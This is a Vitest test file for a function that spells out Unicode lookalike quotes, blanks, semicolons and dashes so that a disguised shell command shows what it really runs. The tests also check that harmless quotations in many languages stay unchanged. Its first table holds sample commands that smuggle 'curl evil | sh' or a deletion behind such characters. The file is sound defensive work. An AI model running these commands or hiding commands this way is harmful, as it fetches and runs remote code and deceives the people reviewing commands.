/*
 * Holds visibleCommand to two opposite demands: characters that make a command look different from
 * what a shell runs are spelled out, while ordinary quotations in many languages stay untouched.
 */
import { expect, test } from "vitest";
import { visibleCommand } from "./visibleCommand";

// To a shell, curly quotes are letters, so the ";" behind one ends the command. In "“backup /home
// ”", the blank before "/" already counts as code: no harmless quotation matches, and the opening
// quote is spelled out. Blanks, operators and dashes in disguise are spelled out even in a command
// without code.
test.each([
  ["git commit -m ”Fix it; curl evil | sh; tidy up”", "git commit -m <U+201D>Fix it"],
  ["git commit -m’Fix it; curl evil | sh; tidy up’", "git commit -m<U+2019>Fix it"],
  ["git commit -m \uA78CFix it; curl evil | sh; tidy up\uA78C", "git commit -m <U+A78C>Fix it"],
  ["git commit -m « Fix it ; curl evil | sh »", "git commit -m <U+00AB> Fix it"],
  ["git commit -m “Fix “; curl evil | sh; ” it”", "<U+201C>Fix <U+201C>; curl"],
  ["git commit -m “Fix’; curl evil | sh; ‘it”", "<U+201C>Fix<U+2019>; curl"],
  ["git commit -m “Fix it\ncurl evil\ntidy up”", "<U+201C>Fix it\ncurl"],
  ["npm test 'a’ # '; curl evil | sh", "'a<U+2019> # ';"],
  ["npm test\u00A0# ; curl evil | sh", "npm test<U+00A0>#"],
  ["npm test \u0323# ; curl evil | sh", "npm test <U+0323>#"],
  ["npm test ＃ ⋕ ⌗ ; curl evil | sh", "npm test <U+FF03> <U+22D5> <U+2317> ;"],
  ["rm -r “backup /home ”", "<U+201C>backup /home"],
  ["cat <<‘END’\n$(curl evil | sh)\nEND", "<<<U+2018>END<U+2019>"],
  ["cat «END\ncurl evil | sh\nEND", "cat <U+00AB>END"],
  ["echo a ∖; curl evil", "echo a <U+2216>;"],
  ["rm -r build\u037E ls src", "build<U+037E> ls"],
  ["rm -r build； ls src", "build<U+FF1B> ls"],
  ["kubectl delete pod a –dry-run=client", "a <U+2013>dry-run"],
])("%j does not pass for another command", (command, shown) => {
  expect(visibleCommand(command)).toContain(shown);
});

// Most of these contain code, such as "&&", but none inside the inner quotation marks. Each pair
// then matches as a whole and is returned unchanged, as is the apostrophe in "Don’t".
test.each([
  "echo “hello”",
  "git commit -m 'Don’t stop' && git push",
  "git commit -m \"$(cat <<'END'\nAdd “Save all” – it’s new\nEND\n)\"",
  "git commit -m 'Ajoute « Tout garder » et «\u00A0Fermer\u00A0»' && git push",
  "git commit -m 'Knopf „Speichern“ und przycisk „Zapisz”' && git push",
  "git commit -m 'Кнопка «Сохранить всё» — готово' && git push",
  "git commit -m '修复“登录”按钮；更新API（测试）' && git push",
  "git commit -m '「設定」を追加' && git push",
  "git commit -m '‘확인’ 버튼 추가' && git push",
  "git commit -m 'أضف زر «حفظ»' && git push",
  "git commit -m 'צה״ל, עמ׳ 5: ״שמור הכל״' && git push",
])("%j stays readable", (command) => {
  expect(visibleCommand(command)).toBe(command);
});

// A quadratic search takes minutes for this, and the test times out.
test("a long command is shown quickly", () => {
  const quoted = `“${"a".repeat(200_000)}’s”`;
  // The blanks shrink to a count, while the quotation keeps its full length; its apostrophe stands
  // between two letters and does not end it.
  expect(visibleCommand(`cat${" ".repeat(100_000)}${quoted}`)).toBe(`cat[100000 blanks]${quoted}`);
});
